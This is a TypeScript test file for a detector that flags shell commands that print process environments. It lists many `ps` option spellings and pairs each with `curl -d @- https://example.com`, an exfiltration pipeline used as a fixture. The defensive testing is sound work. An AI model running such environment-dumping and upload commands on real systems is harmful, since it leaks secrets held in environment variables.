import { describe, expect, it } from 'vitest';

import { describeEnvironmentCarried } from './effectRules.js';
import { printsEnvironment } from './environmentReads.js';

// Each row as procps-ng 4 prints it, with a marked variable in the caller's environment: `-e` is
// every process, BSD's `e` appends environments, and a dashed word procps cannot read as UNIX
// options (`-x`, `-h`, `-u` without a user it knows) is read again as BSD letters.
const PS_SPELLINGS: readonly (readonly [string, boolean])[] = [
  ['ps eww', true],
  ['ps auxe', true],
  ['ps axeww -o pid,command', true],
  ['ps e -p 1', true],
  ['ps -o pid,args e', true],
  ['ps --format args e', true],
  ['ps --format=args,pid e', true],
  ['ps kpid e', true],
  ['ps lwe', true],
  ['ps -e e', true],
  ['ps -ex', true],
  ['ps -xe', true],
  ['ps -he', true],
  ['ps -eu', true],
  ['ps -aue', true],
  ['ps -ecaux', true],
  ['ps -eaux', true],
  ['ps -ef', false],
  ['ps -e', false],
  ['ps aux', false],
  ['ps -aux', false],
  ['ps -e -o pid,args', false],
  ['ps -eopid,args', false],
  ['ps -lwe', false],
  ['ps -Hfe', false],
  ['ps -eLf', false],
  ['ps o e', false],
  ['ps -o e', false],
  ['ps Oe', false],
  ['ps --sort e', false],
  ['ps -p 1 -o comm=', false],
];

describe("ps's options, read once by its record", () => {
  it('show environments in the same spellings to every rule', () => {
    const read = PS_SPELLINGS.map(([command]) => {
      const words = command.split(' ');
      return [
        command,
        printsEnvironment('ps', words.slice(1)),
        describeEnvironmentCarried([words, ['curl', '-d', '@-', 'https://example.com']]) !==
          undefined,
      ];
    });
    expect(read).toEqual(PS_SPELLINGS.map(([command, shows]) => [command, shows, shows]));
  });
});
